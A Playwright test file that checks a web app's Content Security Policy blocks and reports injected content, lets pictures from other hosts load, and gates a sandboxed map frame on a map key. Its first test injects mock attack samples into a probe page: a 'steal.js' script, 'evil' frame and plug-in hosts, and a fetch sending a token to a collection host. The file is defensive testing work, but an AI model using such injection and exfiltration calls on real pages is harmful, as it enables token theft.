import type { Page } from '@playwright/test';
import { readFileSync } from 'node:fs';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import { frameDocument, injectMessage } from '../core/platform/webViewBridge';
import { buildMapUpdateScript, buildYandexMapShellHtml } from '../features/tasks/map/mapPage';
import type { MapPoint } from '../features/tasks/map/mapPage';
import { contentSecurityPolicy } from '../scripts/contentSecurityPolicy';
import { API_URL, expect, openSignedIn, test, watchPolicyRefusals } from './fixtures';
import { serveFakeLibrary } from './tasks.helpers';

type Violation = { directive: string; blocked: string };

declare global {
  interface Window {
    __violations: Violation[];
    __injected?: boolean;
    __fromMap: string[];
  }
}

// A sandboxed frame's requests reach page routing only while such frames share the page's
// process; the map frame below loads its library through routing.
test.use({
  launchOptions: {
    executablePath: process.env.CHROMIUM_PATH || undefined,
    args: ['--disable-gpu', '--disable-features=IsolateSandboxedIframes'],
  },
});

test('the exported page refuses and reports what its policy does not allow', async ({
  browser,
}, testInfo) => {
  // A page of its own, apart from the test's page, which fails on any refusal; and a context of
  // its own, since two pages of one context cannot both open the local database.
  const context = await browser.newContext({ baseURL: testInfo.project.use.baseURL });
  const probe = await context.newPage();
  await openSignedIn(probe);
  await probe.evaluate(() => {
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      window.__violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true;';
    document.body.append(inline);
    const outside = document.createElement('script');
    outside.src = 'https://cdn.example.test/steal.js';
    document.body.append(outside);
    // Pictures may come from any host (a CDN); plug-in content from none.
    const plugin = document.createElement('object');
    plugin.data = 'https://evil.example.test/x.swf';
    document.body.append(plugin);
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example.test/';
    document.body.append(frame);
    fetch('https://collect.example.test/?token=x').catch(() => undefined);
  });
  const expected: Violation[] = [
    { directive: 'connect-src', blocked: 'https://collect.example.test/?token=x' },
    // A refused frame or plug-in is reported by its origin alone.
    { directive: 'frame-src', blocked: 'https://evil.example.test' },
    { directive: 'object-src', blocked: 'https://evil.example.test' },
    { directive: 'script-src-elem', blocked: 'https://cdn.example.test/steal.js' },
    { directive: 'script-src-elem', blocked: 'inline' },
  ];
  const sorted = (list: Violation[]) =>
    [...list].sort((a, b) =>
      `${a.directive} ${a.blocked}`.localeCompare(`${b.directive} ${b.blocked}`),
    );
  await expect
    .poll(async () => sorted(await probe.evaluate(() => window.__violations)))
    .toEqual(expected);
  expect(await probe.evaluate(() => window.__injected)).toBeUndefined();
  await context.close();
});

const LOGO = readFileSync('assets/logo.png');

/** Whether the page has decoded the picture of `src` with a size of its own. */
async function drawn(page: Page, src: string): Promise<boolean> {
  return page.evaluate(
    (wanted) =>
      Array.from(document.images).some(
        (image) => image.src === wanted && image.complete && image.naturalWidth > 0,
      ),
    src,
  );
}

test.describe('pictures from other hosts', () => {
  test('a logo on a second local server, as in development, is drawn', async ({ page }) => {
    // A server of its own origin, sending no Cross-Origin-Resource-Policy, as a CDN need not.
    const pictures = createServer((_request, response) => {
      response.writeHead(200, { 'Content-Type': 'image/png' }).end(LOGO);
    });
    await new Promise<void>((resolve) => pictures.listen(0, '127.0.0.1', resolve));
    const src = `http://127.0.0.1:${(pictures.address() as AddressInfo).port}/logo.png`;
    try {
      await page.route(`${API_URL}/api/ostrel/site-settings`, (route) =>
        route.fulfill({ json: { logo_url: src } }),
      );
      await page.goto('/');
      await expect(page.getByTestId('welcome.screen')).toBeVisible();
      await expect.poll(() => drawn(page, src)).toBe(true);
    } finally {
      pictures.close();
    }
  });

  test('a photo of an https CDN is drawn', async ({ page }) => {
    const src = 'https://cdn.dorvik.test/tasks/photo.png';
    await page.route(src, (route) => route.fulfill({ contentType: 'image/png', body: LOGO }));
    await page.route(`${API_URL}/api/ostrel/site-settings`, (route) =>
      route.fulfill({ json: { logo_url: src } }),
    );
    await page.goto('/');
    await expect(page.getByTestId('welcome.screen')).toBeVisible();
    await expect.poll(() => drawn(page, src)).toBe(true);
  });
});

const POINT: MapPoint = {
  id: '11',
  title: 'Собрать шкаф',
  priceLabel: '4 500 ₽',
  lat: 55.75,
  lng: 37.61,
};

/**
 * A page of the app's origin, isolated as the export is served and under the policy of an export
 * built with `mapKey`, framing the map page as the browser's web view does; the map library is
 * served at its real address, with no Cross-Origin-Resource-Policy, as the real one.
 */
async function framedMap(page: Page, mapKey: string): Promise<void> {
  const host = new URL('/map-host', test.info().project.use.baseURL).href;
  await serveFakeLibrary(page);
  const policy = contentSecurityPolicy({ apiBaseUrl: API_URL, mapKey });
  await page.route(host, (route) =>
    route.fulfill({
      contentType: 'text/html',
      headers: {
        'Cross-Origin-Opener-Policy': 'same-origin',
        'Cross-Origin-Embedder-Policy': 'credentialless',
      },
      body: `<!DOCTYPE html><html><head><meta charset="utf-8"><meta http-equiv="Content-Security-Policy" content="${policy}"></head><body></body></html>`,
    }),
  );
  await page.goto(host);
  expect(await page.evaluate(() => crossOriginIsolated)).toBe(true);
  await page.evaluate(
    (srcdoc) => {
      window.__fromMap = [];
      const frame = document.createElement('iframe');
      frame.setAttribute('sandbox', 'allow-scripts');
      frame.srcdoc = srcdoc;
      window.addEventListener('message', (event) => {
        if (event.source === frame.contentWindow && typeof event.data === 'string') {
          window.__fromMap.push(JSON.parse(event.data).type);
        }
      });
      document.body.append(frame);
    },
    frameDocument(buildYandexMapShellHtml(mapKey || 'test-key')),
  );
}

test('the map draws in its frame under the policy of an export with a map key', async ({
  page,
}) => {
  await framedMap(page, 'test-key');
  await expect.poll(() => page.evaluate(() => window.__fromMap)).toContain('ready');
  await page.evaluate(
    (message) => document.querySelector('iframe')?.contentWindow?.postMessage(message, '*'),
    injectMessage(buildMapUpdateScript([POINT], POINT.id)),
  );
  await expect(page.frameLocator('iframe').locator('.plaque-title')).toHaveText(POINT.title);
});

test('without a map key the policy keeps the map page from running', async ({ page }) => {
  // Watched apart from the test's own page, which fails on any refusal.
  const probe = await page.context().newPage();
  const refused = watchPolicyRefusals(probe);
  await framedMap(probe, '');
  const frame = probe.frames().find((candidate) => candidate !== probe.mainFrame());
  if (!frame) throw new Error('no map frame');
  await frame.waitForLoadState('load');
  expect(await frame.evaluate(() => typeof (window as { __ostrelMap?: unknown }).__ostrelMap)).toBe(
    'undefined',
  );
  expect(refused.length).toBeGreaterThanOrEqual(3);
  await probe.close();
});
